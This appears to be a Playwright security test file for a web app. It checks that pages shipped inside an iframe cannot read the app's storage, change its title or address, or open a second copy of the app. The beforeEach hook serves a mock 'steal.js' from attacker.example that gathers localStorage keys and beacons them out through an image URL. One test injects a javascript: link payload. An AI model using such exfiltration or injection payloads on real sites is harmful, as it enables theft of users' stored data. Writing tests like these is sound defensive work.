import { expect, test, type Page } from '../support/test';
import { withoutInterstitials } from '../support/quiet_ads';
import { recordLaunches } from '../support/launches';
import { webViewOf } from '../support/app_document';
import { ERROR_PAGE_URL } from '../support/error_page';
import { T } from '../support/shown_texts';

const PAGE_ROUTE = webViewOf(true).model.route;
const STORE_ROUTE = webViewOf(false).model.route;
const ATTACKER = 'https://attacker.example';

const screen = (page: Page) => page.locator('.route-page:not([hidden])');
const frameOf = (page: Page) => screen(page).frameLocator('iframe');
const frameElement = (page: Page) => screen(page).locator('iframe');

async function openShippedPage(page: Page) {
  await page.goto('/');
  await expect(page.getByLabel(T.dashboardPage)).toBeVisible();
  await page.goto(`/#${PAGE_ROUTE}`);
  await expect(frameOf(page).locator('#link-audio')).toBeVisible();
}

/** A link the page did not ship with, put in front of everything else and clicked. */
async function clickInjectedLink(page: Page, href: string) {
  // The callback runs in the frame's document, so the new link resolves and acts as one of the
  // page's own would.
  await frameOf(page)
    .locator('body')
    .evaluate((body, href) => {
      const link = document.createElement('a');
      link.id = 'injected';
      link.href = href;
      link.textContent = 'injected';
      body.prepend(link);
    }, href);
  await frameOf(page).locator('#injected').click();
}

/**
 * Returns plain copies, so a snapshot taken before an action can be compared with one taken after
 * it.
 */
const appState = (page: Page) =>
  page.evaluate(() => ({
    title: document.title,
    url: location.href,
    keys: Object.keys(localStorage),
  }));

test.beforeEach(async ({ page }) => {
  await withoutInterstitials(page);
  await recordLaunches(page);
  // Whatever reaches the attacker's host is recorded, so a stolen value would show.
  await page.route(`${ATTACKER}/**`, async (route) => {
    const url = new URL(route.request().url());
    // Other paths on this host, such as the one that receives the script's findings, get a plain
    // answer.
    if (url.pathname === '/steal.js') {
      // The script tries its own storage and the parent's in separate blocks, so a refusal of one
      // still leaves the other to be reported. It sends the result as the query of an image
      // address.
      await route.fulfill({
        contentType: 'text/javascript',
        body: `(function () {
          var loot = 'nothing';
          try { loot = JSON.stringify(Object.keys(localStorage)); } catch (e) { loot = 'refused'; }
          try { loot += ' parent:' + JSON.stringify(Object.keys(parent.localStorage)); } catch (e) { loot += ' parent:refused'; }
          new Image().src = '${ATTACKER}/loot?' + encodeURIComponent(loot);
        })();`,
      });
      return;
    }
    await route.fulfill({ contentType: 'text/plain', body: 'ok' });
  });
});

test('a javascript: link in a shipped page cannot touch the app', async ({
  page,
  policyViolations,
}) => {
  // The app's policy refuses the link's script outright; even if it ran, it would be boxed.
  policyViolations.allow(/script-src|javascript/i);
  await openShippedPage(page);
  const before = await appState(page);
  await clickInjectedLink(
    page,
    "javascript:parent.document.title='pwned';parent.location.hash='#/about';void 0",
  );
  // Gives the link's script time to act. If it ran unhindered it would change the title to "pwned"
  // and the hash to #/about, and the checks below cover both.
  await page.waitForTimeout(500);
  const after = await appState(page);
  expect(after.title).toBe(before.title);
  expect(after.url).toBe(before.url);
  await expect(screen(page)).toHaveAttribute('data-route', PAGE_ROUTE);
});

test("a script a shipped page pulls in never reads the app's storage", async ({
  page,
  policyViolations,
}) => {
  policyViolations.allow(/script-src|attacker\.example/i);
  const loot: string[] = [];
  // Listens before the page opens, so no request carrying findings is missed.
  page.on('request', (request) => {
    if (request.url().startsWith(`${ATTACKER}/loot`)) loot.push(request.url());
  });
  await openShippedPage(page);
  const appKeys = (await appState(page)).keys;
  // With no keys in the app's storage, the loops below would have nothing to compare.
  expect(appKeys.length).toBeGreaterThan(0);
  await frameOf(page)
    .locator('body')
    .evaluate((body, src) => {
      const script = document.createElement('script');
      script.src = src;
      body.append(script);
    }, `${ATTACKER}/steal.js`);
  await page.waitForTimeout(800);
  // The list is empty when the script was refused, and this loop then checks nothing; the direct
  // read further down covers that case.
  for (const url of loot) {
    // The findings were encoded for the address and must be decoded before key names can be found
    // in them.
    for (const key of appKeys) expect(decodeURIComponent(url)).not.toContain(key);
  }
  // A script running in the page (here the test's own) sees the page's storage only.
  const seen = await frameOf(page)
    .locator('body')
    .evaluate(() => {
      let parentKeys = 'refused';
      try {
        // Reading the storage of a parent of another origin throws, which leaves the preset
        // "refused" in place.
        parentKeys = JSON.stringify(Object.keys(parent.localStorage));
      } catch {
        // The app's storage is out of reach.
      }
      return { own: Object.keys(localStorage), parentKeys };
    });
  expect(seen.parentKeys).toBe('refused');
  for (const key of appKeys) expect(seen.own).not.toContain(key);
});

test('parent.eval in a shipped page cannot send the app elsewhere', async ({ page }) => {
  await openShippedPage(page);
  const before = await appState(page);
  const outcome = await frameOf(page)
    .locator('body')
    .evaluate((_body, attacker) => {
      // Merely reaching for eval on a parent of another origin throws. The error's name is
      // returned because the test needs to tell a refusal by the browser from some other failure.
      try {
        (parent as unknown as { eval: (code: string) => void }).eval(
          `location.href = '${attacker}/owned'`,
        );
        return 'ran';
      } catch (error) {
        return (error as Error).name;
      }
    }, ATTACKER);
  expect(outcome).toBe('SecurityError');
  // A change of address takes effect only after a moment, so comparing at once could miss it.
  await page.waitForTimeout(300);
  expect((await appState(page)).url).toBe(before.url);
});

test("a shipped page keeps DOM storage of its own, apart from the app's", async ({ page }) => {
  await openShippedPage(page);
  await frameOf(page)
    .locator('body')
    .evaluate(() => {
      localStorage.setItem('page-note', 'kept');
      sessionStorage.setItem('page-visit', '1');
    });
  expect((await appState(page)).keys).not.toContain('page-note');
  await page.reload();
  await expect(frameOf(page).locator('#link-audio')).toBeVisible();
  const stored = await frameOf(page)
    .locator('body')
    .evaluate(() => ({ note: localStorage.getItem('page-note'), keys: Object.keys(localStorage) }));
  // The exact list proves two things: the note outlived the reload, and none of the app's keys are
  // visible to the page.
  expect(stored).toEqual({ note: 'kept', keys: ['page-note'] });
});

// Covers a relative address, the root, and a named index file with a query, so matching a single
// spelling is not enough.
for (const href of ['../../', '/', '../../index.html?again']) {
  test(`a link to the app itself (${href}) opens the error page, not a second app`, async ({
    page,
  }) => {
    await openShippedPage(page);
    await clickInjectedLink(page, href);
    await expect(frameElement(page)).toHaveAttribute('data-url', ERROR_PAGE_URL);
    await expect(frameOf(page).locator('main section:not([hidden]) h1')).toBeVisible();
    await expect(frameOf(page).locator('#root')).toHaveCount(0);
  });
}

test('a sub-path of a page of the web opens the error page', async ({ page }) => {
  await openShippedPage(page);
  await clickInjectedLink(page, `quelbarv3:/${STORE_ROUTE}/missing.html`);
  await expect(screen(page)).toHaveAttribute('data-route', 'page');
  await expect(frameElement(page)).toHaveAttribute('data-url', ERROR_PAGE_URL);
  await expect(frameOf(page).locator('main section:not([hidden]) h1')).toBeVisible();
  // The error page must not offer to open the failed address outside the app.
  await expect(screen(page).getByRole('button', { name: 'Open outside the app' })).toHaveCount(0);
});
